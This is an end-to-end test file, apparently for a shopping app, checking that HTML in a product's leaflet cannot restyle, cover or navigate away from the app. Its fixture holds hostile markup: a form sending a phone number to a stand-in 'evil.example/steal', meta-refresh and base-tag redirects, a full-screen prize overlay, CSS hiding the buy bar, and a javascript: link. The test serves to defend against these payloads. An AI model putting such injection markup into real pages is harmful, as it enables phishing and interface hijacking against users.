import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { startStack, withScreenshotOnFailure, shot, type Stack } from './harness';
import { settled, timeToHappen, until } from './waits';

let stack: Stack;
before(async () => (stack = await startStack()));
after(async () => stack?.close());

type App = {
  Nav: { toNamed(n: string): Promise<unknown>; currentRoute: string };
  platformFakes: { openedUrls: string[] };
};

// What one goods' leaflet carried: a style sheet hiding the buy bar and the tab bar, a fixed overlay over the
// whole screen with a link to an outside host, a form, and document-level elements.
const hostileLeaflet = [
  '<style>.buy-bar, .tab-bar { display: none !important } body { background: red }</style>',
  '<link rel="stylesheet" href="https://evil.example/app.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<div class="overlay" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999;',
  ' background: rgba(255, 0, 0, 0.8)"><a href="https://evil.example/prize">领取奖品</a></div>',
  '<p style="font-size: 12px; line-height: 18px">【用法用量】口服。</p>',
  '<form action="https://evil.example/steal"><input name="phone"><button>提交</button></form>',
  '<p><a class="js" href="javascript:alert(1)">脚本链接</a> <a class="rel" href="/shopCart">站内链接</a></p>',
].join('');

const GOODS = 47;
const detailName = `/goods/${GOODS}&home&null&null&null`;

test('a leaflet cannot restyle, cover or navigate the app; its web links open through the launcher', async () => {
  await fetch(`${stack.backendUrl}/__test/reset`, { method: 'POST' });
  const { page, context } = await stack.newPage();
  await withScreenshotOnFailure(page, 'backend-html-leaflet', async () => {
    await page.route(`**/base/goods/${GOODS}`, async (route) => {
      const res = await route.fetch();
      const body = (await res.json()) as { data: Record<string, unknown> };
      body.data.manual = hostileLeaflet;
      await route.fulfill({ response: res, json: body });
    });
    await page.goto(stack.appUrl);
    await page.waitForFunction(() => (window as unknown as { __app?: unknown }).__app !== undefined);
    await page.waitForSelector('[data-route-name="/index"] .tab-bar');
    await page.evaluate((n) => void (window as unknown as { __app: App }).__app.Nav.toNamed(n), detailName);
    const detail = page.locator(`[data-route-name="${detailName}"]`);
    const manual = detail.locator('.manual');
    await manual.getByText('【用法用量】口服。').waitFor();

    // Nothing but the markup's text and its inline styles got through.
    for (const tag of ['style', 'link', 'meta', 'base', 'form', 'input', 'button'])
      assert.equal(await manual.locator(tag).count(), 0, `<${tag}> reached the page`);
    assert.match((await manual.locator('p').first().getAttribute('style')) ?? '', /font-size: 14px/);

    // The buy bar stays, and the fixed overlay is placed and clipped inside the leaflet's box.
    assert.ok(await detail.locator('.buy-bar').isVisible());
    // Measured in one go: the page may still be sliding in.
    const offset = await manual.evaluate((el) => {
      const box = el.getBoundingClientRect();
      const overlay = el.querySelector('.overlay')!.getBoundingClientRect();
      return Math.max(Math.abs(overlay.x - box.x), Math.abs(overlay.y - box.y));
    });
    assert.ok(offset < 1, 'the overlay left its box');
    await settled(page);
    assert.ok(
      await page.evaluate(() => {
        const hit = document.elementFromPoint(innerWidth / 2, innerHeight / 2);
        return hit !== null && hit.closest('.manual') === null;
      }),
      'the leaflet covers the middle of the screen',
    );
    assert.notEqual(await page.evaluate(() => getComputedStyle(document.body).backgroundColor), 'rgb(255, 0, 0)');

    await manual.scrollIntoViewIfNeeded();
    await shot(page, 'backend-html-leaflet');
    const hitBelow = await page.evaluate(() => {
      const bar = document.querySelector('.buy-bar')!.getBoundingClientRect();
      return document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2)?.closest('.buy-bar') != null;
    });
    assert.ok(hitBelow, 'the overlay covers the buy bar');
    // A web link goes to the URL launcher; the others open nothing and leave the app where it was.
    const opened = () => page.evaluate(() => [...(window as unknown as { __app: App }).__app.platformFakes.openedUrls]);
    await manual.locator('a', { hasText: '领取奖品' }).click();
    await until('the launcher to open the web link', async () => (await opened()).length > 0);
    await manual.locator('a.js').click({ force: true });
    await manual.locator('a.rel').click({ force: true });
    await timeToHappen(page, 300);
    assert.deepEqual(await opened(), ['https://evil.example/prize']);
    assert.equal(await page.evaluate(() => (window as unknown as { __app: App }).__app.Nav.currentRoute), detailName);
    assert.ok(page.url().startsWith(stack.appUrl), `left the app for ${page.url()}`);

    // Back on the shell the tab bar is there as ever.
    await page.goBack();
    assert.ok(await page.locator('.tab-bar').isVisible());
  });
  await context.close();
});
